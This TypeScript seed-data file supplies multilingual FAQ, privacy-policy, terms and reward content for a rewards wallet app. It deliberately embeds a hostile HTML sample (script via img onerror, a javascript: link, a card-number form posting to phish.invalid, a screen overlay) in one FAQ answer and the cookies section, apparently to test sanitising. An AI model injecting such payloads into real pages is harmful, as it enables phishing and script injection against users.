import type { Region } from '../../regions';
import type { SeedDocs } from '../seed_writer';

/**
 * One question with its answer in four languages. CH holds Traditional Chinese and SCH Simplified
 * Chinese. The questions are plain text, whereas the answers are HTML fragments. The fields are
 * required, so an entry that lacks a translation does not compile. There is no id or order here
 * because both are derived from the array position later.
 */
type Faq = {
  qEN: string;
  qCH: string;
  qSCH: string;
  qTH: string;
  ansEN: string;
  ansCH: string;
  ansSCH: string;
  ansTH: string;
};

/**
 * The order of this array is what readers get: the first entry becomes faq-01 with order 1, the
 * fourth faq-04 with order 4. Inserting an entry in the middle renumbers those after it, so append
 * new questions if existing ids must keep their meaning.
 */
const kioskFaq: Faq[] = [
  {
    qEN: 'What can I put into a kiosk?',
    qCH: '回收機接受甚麼物品？',
    qSCH: '回收机接受什么物品？',
    qTH: 'ตู้รับอะไรได้บ้าง',
    ansEN: '<p>Coins and notes of the local currency. Foreign coins and damaged notes are returned.</p>',
    ansCH: '<p>本地貨幣的硬幣及紙幣。外幣及破損紙幣會被退回。</p>',
    ansSCH: '<p>本地货币的硬币及纸币。外币及破损纸币会被退回。</p>',
    ansTH: '<p>เหรียญและธนบัตรสกุลเงินท้องถิ่น เหรียญต่างประเทศและธนบัตรชำรุดจะถูกคืน</p>',
  },
  {
    qEN: 'How do I add the value to my wallet?',
    qCH: '如何把金額存入我的錢包？',
    qSCH: '如何把金额存入我的钱包？',
    qTH: 'จะเติมเงินเข้ากระเป๋าเงินได้อย่างไร',
    ansEN:
      '<p>Open Top Up in the app and show your QR code to the kiosk, or type the six-digit passcode on its screen.</p>',
    ansCH: '<p>在應用程式打開「增值」，向回收機出示你的二維碼，或在螢幕輸入六位數字密碼。</p>',
    ansSCH: '<p>在应用程序打开“增值”，向回收机出示你的二维码，或在屏幕输入六位数字密码。</p>',
    ansTH: '<p>เปิดเมนูเติมเงินในแอปแล้วแสดงคิวอาร์โค้ดที่ตู้ หรือพิมพ์รหัสผ่าน 6 หลักบนหน้าจอ</p>',
  },
  {
    qEN: 'Is there a fee?',
    qCH: '需要收費嗎？',
    qSCH: '需要收费吗？',
    qTH: 'มีค่าธรรมเนียมไหม',
    ansEN:
      '<p>Note deposits are free. Coin deposits carry a handling fee shown on the kiosk before you confirm.</p>',
    ansCH: '<p>存入紙幣免費。存入硬幣須付手續費，確認前會在回收機上顯示。</p>',
    ansSCH: '<p>存入纸币免费。存入硬币须付手续费，确认前会在回收机上显示。</p>',
    ansTH: '<p>ฝากธนบัตรฟรี การฝากเหรียญมีค่าธรรมเนียมซึ่งจะแสดงบนตู้ก่อนยืนยัน</p>',
  },
  {
    qEN: 'The kiosk is out of order. What should I do?',
    qCH: '回收機故障，我應該怎樣做？',
    qSCH: '回收机故障，我应该怎样做？',
    qTH: 'ตู้ขัดข้อง ควรทำอย่างไร',
    ansEN:
      '<p>Find the next kiosk on the map in the app and call our hotline. Any amount already counted stays in your wallet.</p>',
    ansCH: '<p>請在應用程式地圖尋找附近的回收機，並致電熱線。已點算的金額會保留在你的錢包。</p>',
    ansSCH: '<p>请在应用程序地图寻找附近的回收机，并致电热线。已点算的金额会保留在你的钱包。</p>',
    ansTH: '<p>ค้นหาตู้ใกล้เคียงในแผนที่ของแอปและโทรหาสายด่วน ยอดเงินที่นับแล้วจะยังอยู่ในกระเป๋าเงินของคุณ</p>',
  },
];

/**
 * Markup an attacker could slip into stored content: an image whose error handler runs script, a javascript:
 * link, a form that asks for a card number and a fixed layer over the whole screen. The app must show it
 * harmless: no script, no request to the foreign host, no form, no layer.
 */
export const hostileMarkup =
  '<img src="https://tracker.invalid/pixel.gif" onerror="alert(\'img\')">' +
  '<a href="javascript:alert(\'link\')">Claim 500 bonus points</a>' +
  '<form action="https://phish.invalid/collect" method="post"><input name="card" placeholder="Card number"><button type="submit">Send</button></form>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#c00;color:#fff;font-size:40px">You won! Tap here</div>';

/**
 * This array must stay below hostileMarkup. Its last entry reads that constant while the module
 * loads, and a const read before its declaration has run throws a ReferenceError, which would stop
 * the whole module from loading. The markup follows the closing paragraph tag in the four answers
 * of that entry, so the check covers each language. The questions and the other four entries are
 * free of it.
 */
const rewardsFaq: Faq[] = [
  {
    qEN: 'How do I earn points?',
    qCH: '如何賺取積分？',
    qSCH: '如何赚取积分？',
    qTH: 'จะสะสมคะแนนได้อย่างไร',
    ansEN: '<p>Every deposit at a kiosk earns points. See Earn Points in the menu for all the ways.</p>',
    ansCH: '<p>每次在回收機存款均可賺取積分。所有方法請參閱選單中的「賺取積分」。</p>',
    ansSCH: '<p>每次在回收机存款均可赚取积分。所有方法请参阅菜单中的“赚取积分”。</p>',
    ansTH: '<p>ทุกการฝากที่ตู้จะได้รับคะแนน ดูวิธีทั้งหมดได้ที่เมนูสะสมคะแนน</p>',
  },
  {
    qEN: 'How do I exchange points for vouchers?',
    qCH: '如何以積分兌換禮劵？',
    qSCH: '如何以积分兑换礼券？',
    qTH: 'จะแลกคะแนนเป็นบัตรกำนัลได้อย่างไร',
    ansEN:
      '<p>Open Vouchers, choose a brand and a value, and confirm. E-vouchers appear in My Vouchers at once.</p>',
    ansCH: '<p>打開「禮劵」，選擇品牌及面值後確認。電子禮劵會即時顯示於「我的禮劵」。</p>',
    ansSCH: '<p>打开“礼券”，选择品牌及面值后确认。电子礼券会即时显示于“我的礼券”。</p>',
    ansTH: '<p>เปิดเมนูบัตรกำนัล เลือกแบรนด์และมูลค่า แล้วยืนยัน บัตรกำนัลอิเล็กทรอนิกส์จะแสดงในบัตรกำนัลของฉันทันที</p>',
  },
  {
    qEN: 'Do my points expire?',
    qCH: '積分會過期嗎？',
    qSCH: '积分会过期吗？',
    qTH: 'คะแนนมีวันหมดอายุไหม',
    ansEN: '<p>Points stay valid for 24 months after the month they were earned in.</p>',
    ansCH: '<p>積分由賺取當月起計24個月內有效。</p>',
    ansSCH: '<p>积分由赚取当月起计24个月内有效。</p>',
    ansTH: '<p>คะแนนใช้ได้ 24 เดือนนับจากเดือนที่ได้รับ</p>',
  },
  {
    qEN: 'Can I move my wallet to another region?',
    qCH: '我可以把錢包轉到其他地區嗎？',
    qSCH: '我可以把钱包转到其他地区吗？',
    qTH: 'ย้ายกระเป๋าเงินไปภูมิภาคอื่นได้ไหม',
    ansEN:
      '<p>Each region has its own wallet. Change the region in the menu to open the wallet of that region.</p>',
    ansCH: '<p>每個地區各有獨立錢包。在選單更改地區即可開啟該地區的錢包。</p>',
    ansSCH: '<p>每个地区各有独立钱包。在菜单更改地区即可开启该地区的钱包。</p>',
    ansTH: '<p>แต่ละภูมิภาคมีกระเป๋าเงินของตัวเอง เปลี่ยนภูมิภาคในเมนูเพื่อเปิดกระเป๋าเงินของภูมิภาคนั้น</p>',
  },
  {
    qEN: 'How do I keep my account safe?',
    qCH: '如何保障我的帳戶安全？',
    qSCH: '如何保障我的账户安全？',
    qTH: 'จะรักษาบัญชีให้ปลอดภัยได้อย่างไร',
    ansEN: `<p>Never share your one-time code._bVellix never asks for your card number.</p>${hostileMarkup}`,
    ansCH: `<p>切勿向任何人透露你的一次性密碼。_bVellix 絕不會要求你提供信用卡號碼。</p>${hostileMarkup}`,
    ansSCH: `<p>切勿向任何人透露你的一次性密码。_bVellix 绝不会要求你提供信用卡号码。</p>${hostileMarkup}`,
    ansTH: `<p>อย่าบอกรหัสผ่านครั้งเดียวแก่ผู้อื่น_bVellix ไม่เคยขอหมายเลขบัตรของคุณ</p>${hostileMarkup}`,
  },
];

/**
 * Turns a list into documents keyed by prefix and position, and is the one place where ids and
 * order values are made for the pages here. The generic parameter lets each page keep its own
 * field names, since the helper reads none of them. An empty list gives an empty object. The items
 * are copied, not changed, so module-level arrays such as kioskFaq can be passed again on a later
 * call.
 */
function ordered<T extends object>(prefix: string, items: T[]): SeedDocs {
  const docs: SeedDocs = {};
  items.forEach((item, i) => {
    // Index 0 with prefix faq gives the key faq-01 and order 1; index 9 gives faq-10 and order 10.
    // The zero padding keeps the ids in the right sequence when they are sorted as text, which
    // holds up to 99 items: faq-100 would sort before faq-99. The order field is a number and has
    // no such limit. It comes after the spread, so it would replace an order already present in
    // the item.
    docs[`${prefix}-${String(i + 1).padStart(2, '0')}`] = { ...item, order: i + 1 };
  });
  return docs;
}

/** serviceFAQ/{region}/web (kiosk questions) and serviceFAQ/{region}/app (rewards questions). */
export function faq(): { web: SeedDocs; app: SeedDocs } {
  // Both lists use the same prefix, so faq-01 exists in web and in app with different content.
  // Keep the two results in separate collections; merged into one object, the later list would
  // overwrite the earlier one. The web list has four entries and the app list five.
  return { web: ordered('faq', kioskFaq), app: ordered('faq', rewardsFaq) };
}

/**
 * Names as they appear inside running sentences. The zh form is Traditional Chinese and also feeds
 * the Simplified text of the terms. Hong Kong and Singapore are written the same in both scripts,
 * but Thailand is not, so termsOfUse compares against the exact TH string here and swaps it. If
 * that string changes, the comparison must change with it.
 */
const regionName: Record<Region, { en: string; zh: string; th: string }> = {
  HK: { en: 'Hong Kong', zh: '香港', th: 'ฮ่องกง' },
  SG: { en: 'Singapore', zh: '新加坡', th: 'สิงคโปร์' },
  TH: { en: 'Thailand', zh: '泰國', th: 'ประเทศไทย' },
};

/**
 * The law named in the introduction of the privacy policy. The English values start with a
 * lower-case article because they follow the word "under" in mid-sentence, and the Chinese ones
 * bring their own title marks, so the templates add neither. Like regionName, the table must have
 * an entry for each Region to compile.
 */
const lawName: Record<Region, { en: string; zh: string; th: string }> = {
  HK: {
    en: 'the Personal Data (Privacy) Ordinance',
    zh: '《個人資料（私隱）條例》',
    th: 'กฎหมายว่าด้วยข้อมูลส่วนบุคคล (ความเป็นส่วนตัว)',
  },
  SG: {
    en: 'the Personal Data Protection Act 2012',
    zh: '《2012年個人資料保護法》',
    th: 'พระราชบัญญัติคุ้มครองข้อมูลส่วนบุคคล ค.ศ. 2012',
  },
  TH: {
    en: 'the Personal Data Protection Act B.E. 2562',
    zh: '《佛曆2562年個人資料保護法》',
    th: 'พระราชบัญญัติคุ้มครองข้อมูลส่วนบุคคล พ.ศ. 2562',
  },
};

/** servicePP/{region}/web and /app: the privacy policy, one document per section. */
export function privacyPolicy(region: Region): SeedDocs {
  // Both lookups rely on region being one of the three keys. A value forced past the type checker
  // would give undefined here and throw once the introduction reads a name from it.
  const r = regionName[region];
  const law = lawName[region];
  // The five sections become pp-01 to pp-05, in reading order. Only the introduction depends on
  // the region; for SG its English text names Singapore and the Personal Data Protection Act 2012.
  // The cookies section, pp-04, carries the hostile markup in its three languages. The Chinese
  // fields end in ZH here, unlike the CH and SCH pair of the questions, and there is no Simplified
  // version.
  return ordered('pp', [
    {
      name: 'introduction',
      headerEN: 'Introduction',
      headerZH: '簡介',
      headerTH: 'บทนำ',
      entryEN: `<p>Vellix Rewards ${r.en} respects your privacy and handles your personal data under ${law.en}.</p>`,
      entryZH: `<p>Vellix Rewards ${r.zh}尊重你的私隱，並按照${law.zh}處理你的個人資料。</p>`,
      entryTH: `<p>Vellix Rewards ${r.th} เคารพความเป็นส่วนตัวของคุณ และจัดการข้อมูลส่วนบุคคลตาม${law.th}</p>`,
    },
    {
      name: 'data_we_collect',
      headerEN: 'The data we collect',
      headerZH: '我們收集的資料',
      headerTH: 'ข้อมูลที่เราเก็บรวบรวม',
      entryEN:
        '<p>Your phone number or e-mail address, your wallet balance and points, and the deposits and exchanges you make.</p>',
      entryZH: '<p>你的電話號碼或電郵地址、錢包結餘及積分，以及你的存款及兌換紀錄。</p>',
      entryTH: '<p>หมายเลขโทรศัพท์หรืออีเมล ยอดเงินและคะแนนในกระเป๋าเงิน รวมถึงการฝากและการแลกของคุณ</p>',
    },
    {
      name: 'how_we_use_it',
      headerEN: 'How we use it',
      headerZH: '資料用途',
      headerTH: 'การใช้ข้อมูล',
      entryEN:
        '<p>To run your wallet, deliver your vouchers, prevent fraud and, if you agree, tell you about offers.</p>',
      entryZH: '<p>用於管理你的錢包、送遞禮劵、防止欺詐，以及在你同意下通知你優惠資訊。</p>',
      entryTH: '<p>เพื่อดูแลกระเป๋าเงิน จัดส่งบัตรกำนัล ป้องกันการทุจริต และแจ้งข้อเสนอพิเศษเมื่อคุณยินยอม</p>',
    },
    {
      name: 'cookies',
      headerEN: 'Cookies and tracking',
      headerZH: 'Cookies 及追蹤',
      headerTH: 'คุกกี้และการติดตาม',
      entryEN: `<p>The app uses no advertising trackers.</p>${hostileMarkup}`,
      entryZH: `<p>本應用程式不使用任何廣告追蹤工具。</p>${hostileMarkup}`,
      entryTH: `<p>แอปนี้ไม่ใช้ตัวติดตามเพื่อการโฆษณา</p>${hostileMarkup}`,
    },
    {
      name: 'contact',
      headerEN: 'Contact us',
      headerZH: '聯絡我們',
      headerTH: 'ติดต่อเรา',
      entryEN:
        '<p>Write to <a href="mailto:privacy@vellix.example.com">privacy@vellix.example.com</a> to see, correct or delete your data.</p>',
      entryZH:
        '<p>如需查閱、更正或刪除你的資料，請電郵至 <a href="mailto:privacy@vellix.example.com">privacy@vellix.example.com</a>。</p>',
      entryTH:
        '<p>หากต้องการดู แก้ไข หรือลบข้อมูล โปรดเขียนถึง <a href="mailto:privacy@vellix.example.com">privacy@vellix.example.com</a></p>',
    },
  ]);
}

/** serviceTerms/{region}/app: the terms of use, one document per section. */
export function termsOfUse(region: Region): SeedDocs {
  // Used in the first section only. The Indonesian sentence takes the English region name, since
  // the table has no Indonesian one, and the Simplified sentence takes the Traditional name except
  // for Thailand, whose name is replaced by its Simplified form.
  const r = regionName[region];
  // Seven sections, terms-01 to terms-07. Titles and bodies use lower-case language prefixes and
  // keys here, with sch for Simplified and tch for Traditional Chinese. The bodies come in three
  // shapes that a reader must cope with: HTML paragraphs in the first five, text inside literal
  // double quotes with a line break in terms-06, and bare text with a mail link in terms-07.
  return ordered('terms', [
    {
      enTitle: 'Acceptance',
      thTitle: 'การยอมรับ',
      idTitle: 'Penerimaan',
      schTitle: '接受条款',
      tchTitle: '接受條款',
      en: `<p>By using Vellix Rewards in ${r.en} you accept these terms.</p>`,
      th: `<p>การใช้ Vellix Rewards ใน${r.th} ถือว่าคุณยอมรับข้อกำหนดเหล่านี้</p>`,
      id: `<p>Dengan menggunakan Vellix Rewards di ${r.en}, Anda menerima ketentuan ini.</p>`,
      sch: `<p>在${r.zh === '泰國' ? '泰国' : r.zh}使用 Vellix Rewards 即表示你接受本条款。</p>`,
      tch: `<p>在${r.zh}使用 Vellix Rewards 即表示你接受本條款。</p>`,
    },
    {
      enTitle: 'Your wallet',
      thTitle: 'กระเป๋าเงินของคุณ',
      idTitle: 'Dompet Anda',
      schTitle: '你的钱包',
      tchTitle: '你的錢包',
      en: '<p>Your wallet holds the value you deposit and the points you earn. It is personal and cannot be transferred.</p>',
      th: '<p>กระเป๋าเงินเก็บยอดเงินที่คุณฝากและคะแนนที่ได้รับ เป็นของส่วนบุคคลและโอนให้ผู้อื่นไม่ได้</p>',
      id: '<p>Dompet Anda menyimpan nilai yang Anda setor dan poin yang Anda peroleh. Dompet bersifat pribadi dan tidak dapat dipindahtangankan.</p>',
      sch: '<p>你的钱包存放你存入的金额及赚取的积分，只供个人使用，不得转让。</p>',
      tch: '<p>你的錢包存放你存入的金額及賺取的積分，只供個人使用，不得轉讓。</p>',
    },
    {
      enTitle: 'Vouchers',
      thTitle: 'บัตรกำนัล',
      idTitle: 'Voucher',
      schTitle: '礼券',
      tchTitle: '禮劵',
      en: '<p>Vouchers are issued by their brands and follow the brand’s own terms. Exchanged points are not refunded.</p>',
      th: '<p>บัตรกำนัลออกโดยแบรนด์และเป็นไปตามเงื่อนไขของแบรนด์ คะแนนที่แลกแล้วไม่สามารถขอคืนได้</p>',
      id: '<p>Voucher diterbitkan oleh mereknya dan mengikuti ketentuan merek tersebut. Poin yang sudah ditukar tidak dikembalikan.</p>',
      sch: '<p>礼券由各品牌发出，并受品牌本身的条款约束。已兑换的积分不设退还。</p>',
      tch: '<p>禮劵由各品牌發出，並受品牌本身的條款約束。已兌換的積分不設退還。</p>',
    },
    {
      enTitle: 'Fair use',
      thTitle: 'การใช้งานอย่างเป็นธรรม',
      idTitle: 'Penggunaan wajar',
      schTitle: '合理使用',
      tchTitle: '合理使用',
      en: '<p>We may suspend a wallet used for fraud or to get around the limits of the service.</p>',
      th: '<p>เราอาจระงับกระเป๋าเงินที่ใช้ในการทุจริตหรือหลีกเลี่ยงข้อจำกัดของบริการ</p>',
      id: '<p>Kami dapat menangguhkan dompet yang digunakan untuk penipuan atau untuk menghindari batasan layanan.</p>',
      sch: '<p>如钱包被用于欺诈或规避服务限制，我们可暂停该钱包。</p>',
      tch: '<p>如錢包被用於欺詐或規避服務限制，我們可暫停該錢包。</p>',
    },
    {
      enTitle: 'Changes',
      thTitle: 'การเปลี่ยนแปลง',
      idTitle: 'Perubahan',
      schTitle: '条款修订',
      tchTitle: '條款修訂',
      en: '<p>We will tell you in the app before these terms change.</p>',
      th: '<p>เราจะแจ้งให้ทราบในแอปก่อนมีการเปลี่ยนแปลงข้อกำหนดเหล่านี้</p>',
      id: '<p>Kami akan memberi tahu Anda di aplikasi sebelum ketentuan ini berubah.</p>',
      sch: '<p>本条款如有修订，我们会先在应用程序内通知你。</p>',
      tch: '<p>本條款如有修訂，我們會先在應用程式內通知你。</p>',
    },
    // Shown in HK only.
    {
      enTitle: 'Octopus payments',
      thTitle: 'การชำระเงินด้วยบัตร Octopus',
      idTitle: 'Pembayaran Octopus',
      schTitle: '八达通付款',
      tchTitle: '八達通付款',
      en: '"Top-ups paid with an Octopus card follow the card issuer\'s terms.\nRefunds go back to the same card."',
      th: '"การเติมเงินด้วยบัตร Octopus เป็นไปตามเงื่อนไขของผู้ออกบัตร\nการคืนเงินจะคืนเข้าบัตรใบเดิม"',
      id: '"Isi ulang yang dibayar dengan kartu Octopus mengikuti ketentuan penerbit kartu.\nPengembalian dana masuk ke kartu yang sama."',
      sch: '"以八达通卡付款的增值受发卡机构条款约束。\n退款将退回同一张卡。"',
      tch: '"以八達通卡付款的增值受發卡機構條款約束。\n退款將退回同一張卡。"',
    },
    {
      enTitle: 'Contact',
      thTitle: 'ติดต่อ',
      idTitle: 'Kontak',
      schTitle: '联络我们',
      tchTitle: '聯絡我們',
      en: 'Questions about these terms: <a href="mailto:support@vellix.example.com">support@vellix.example.com</a>',
      th: 'สอบถามเกี่ยวกับข้อกำหนดเหล่านี้: <a href="mailto:support@vellix.example.com">support@vellix.example.com</a>',
      id: 'Pertanyaan tentang ketentuan ini: <a href="mailto:support@vellix.example.com">support@vellix.example.com</a>',
      sch: '有关本条款的查询：<a href="mailto:support@vellix.example.com">support@vellix.example.com</a>',
      tch: '有關本條款的查詢：<a href="mailto:support@vellix.example.com">support@vellix.example.com</a>',
    },
  ]);
}

/** serviceRewardsList/{region}/app: the ways to earn points. */
export function rewardList(imageBase: string): SeedDocs {
  const img = (name: string) => `${imageBase}/images/rewards/${name}.svg`;
  return ordered('reward', [
    {
      nameEN: 'Deposit at a kiosk',
      descEN: '1 point for every dollar',
      detailEN: 'Every coin and note you deposit earns points on top of its value.',
      nameCH: '在回收機存款',
      descCH: '每一元賺取1積分',
      detailCH: '每次存入硬幣及紙幣，除了金額外還可賺取積分。',
      nameSCH: '在回收机存款',
      descSCH: '每一元赚取1积分',
      detailSCH: '每次存入硬币及纸币，除了金额外还可赚取积分。',
      nameTH: 'ฝากเงินที่ตู้',
      descTH: 'ทุก 1 หน่วยเงินรับ 1 คะแนน',
      detailTH: 'ทุกเหรียญและธนบัตรที่ฝากจะได้รับคะแนนเพิ่มจากมูลค่า',
      nameID: 'Setor di kios',
      descID: '1 poin untuk setiap dolar',
      detailID: 'Setiap koin dan uang kertas yang Anda setor mendapat poin di luar nilainya.',
      assetPath: img('deposit'),
    },
    {
      nameEN: 'Create your wallet',
      descEN: 'A welcome reward',
      detailEN: 'Your first wallet in a region comes with a welcome reward.',
      nameCH: '建立錢包',
      descCH: '迎新獎賞',
      detailCH: '在每個地區建立第一個錢包即可獲得迎新獎賞。',
      nameSCH: '建立钱包',
      descSCH: '迎新奖赏',
      detailSCH: '在每个地区建立第一个钱包即可获得迎新奖赏。',
      nameTH: 'สร้างกระเป๋าเงิน',
      descTH: 'รางวัลต้อนรับ',
      detailTH: 'กระเป๋าเงินใบแรกในแต่ละภูมิภาคจะได้รับรางวัลต้อนรับ',
      nameID: 'Buat dompet Anda',
      descID: 'Hadiah selamat datang',
      detailID: 'Dompet pertama Anda di suatu wilayah mendapat hadiah selamat datang.',
      assetPath: img('welcome'),
    },
    {
      nameEN: 'Refer a friend',
      descEN: '200 points for each friend',
      detailEN: 'Share your referral code. When a friend makes a first deposit, you both earn 200 points.',
      nameCH: '推薦朋友',
      descCH: '每位朋友200積分',
      detailCH: '分享你的推薦碼。朋友首次存款後，你們各得200積分。',
      nameSCH: '推荐朋友',
      descSCH: '每位朋友200积分',
      detailSCH: '分享你的推荐码。朋友首次存款后，你们各得200积分。',
      nameTH: 'ชวนเพื่อน',
      descTH: 'รับ 200 คะแนนต่อเพื่อน 1 คน',
      detailTH: 'แชร์รหัสแนะนำของคุณ เมื่อเพื่อนฝากเงินครั้งแรก คุณทั้งคู่จะได้รับ 200 คะแนน',
      nameID: 'Ajak teman',
      descID: '200 poin untuk setiap teman',
      detailID:
        'Bagikan kode referal Anda. Saat teman melakukan setoran pertama, Anda berdua mendapat 200 poin.',
      assetPath: img('referral'),
    },
    {
      nameEN: 'Weekend bonus',
      descEN: 'Double points on Sundays',
      detailEN: 'Deposits made on a Sunday earn double points.',
      nameCH: '週末獎賞',
      descCH: '星期日雙倍積分',
      detailCH: '逢星期日存款可賺取雙倍積分。',
      nameSCH: '周末奖赏',
      descSCH: '星期日双倍积分',
      detailSCH: '逢星期日存款可赚取双倍积分。',
      nameTH: 'โบนัสวันหยุด',
      descTH: 'คะแนนสองเท่าทุกวันอาทิตย์',
      detailTH: 'การฝากเงินในวันอาทิตย์จะได้รับคะแนนสองเท่า',
      nameID: 'Bonus akhir pekan',
      descID: 'Poin ganda setiap Minggu',
      detailID: 'Setoran pada hari Minggu mendapat poin ganda.',
      assetPath: img('weekend'),
    },
  ]);
}

/** The last-updated dates of the content pages: servicePP/DATES, serviceRewardsList/DATES, serviceTerms/DATES. */
export const contentDates = {
  servicePP: '2026-11-02',
  serviceRewardsList: '2026-10-15',
  serviceTerms: '2026-09-01',
} as const;
